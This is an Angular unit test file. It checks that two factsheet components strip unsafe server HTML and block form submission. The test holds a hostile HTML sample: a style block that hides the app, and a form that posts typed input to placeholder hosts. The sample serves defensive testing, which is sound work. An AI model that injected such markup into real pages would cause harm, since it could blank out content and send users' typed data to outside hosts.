import { Type } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { provideRouter } from '@angular/router';
import { EffectsModule } from '@ngrx/effects';
import { StoreModule } from '@ngrx/store';
import { TranslateModule } from '@ngx-translate/core';
import { EMPTY } from 'rxjs';
import { CoreUtilsService } from '../../core';
import { FactsheetApiService } from '../factsheet-api.service';
import { FactsheetItem, FactsheetItemType } from '../models/factsheet.model';
import { FactsheetPageModule } from '../pages/factsheet/factsheet.module';
import { FactsheetBlocBulletComponent } from './bullet/factsheet-bloc-bullet.component';
import { FactsheetBlocTextComponent } from './text/factsheet-bloc-text.component';

// What a server text must never bring into the app: a style block that blanks it, a one-field form that posts away.
const HOSTILE =
  '<style>ion-app, body { display: none !important }</style><p>Ask us</p>' +
  '<form action="https://x.test/post"><input name="q" value="typed"><button formaction="https://y.test">Send</button></form>';

const BLOCKS: [string, Type<unknown>, FactsheetItem][] = [
  [
    'text',
    FactsheetBlocTextComponent,
    { type: FactsheetItemType.TEXT, title: '', image: '', button: { label: '', href: '' }, text: HOSTILE },
  ],
  [
    'bullet',
    FactsheetBlocBulletComponent,
    { type: FactsheetItemType.BULLET, title: '', image: '', imageAlign: 'left', text: HOSTILE },
  ],
];

describe('server HTML of the factsheet blocks', () => {
  it.each(BLOCKS)('the %s block keeps no style block, form or control, and stops any submit', (_, block, item) => {
    TestBed.configureTestingModule({
      imports: [StoreModule.forRoot({}), EffectsModule.forRoot([]), TranslateModule.forRoot(), FactsheetPageModule],
      providers: [provideRouter([]), { provide: CoreUtilsService, useValue: { navigateToExternalUrl: vi.fn() } }],
    });
    TestBed.overrideProvider(FactsheetApiService, { useValue: { loadFactsheet: () => EMPTY } });
    const fixture = TestBed.createComponent(block);
    fixture.componentRef.setInput('item', item);
    fixture.detectChanges();
    const shown = (fixture.nativeElement as HTMLElement).querySelector('.bloc-html') as HTMLElement;
    expect(shown.innerHTML).toBe('<p>Ask us</p>Send');
    const submit = new Event('submit', { bubbles: true, cancelable: true });
    shown.querySelector('p')!.dispatchEvent(submit);
    expect(submit.defaultPrevented).toBe(true);
  });
});
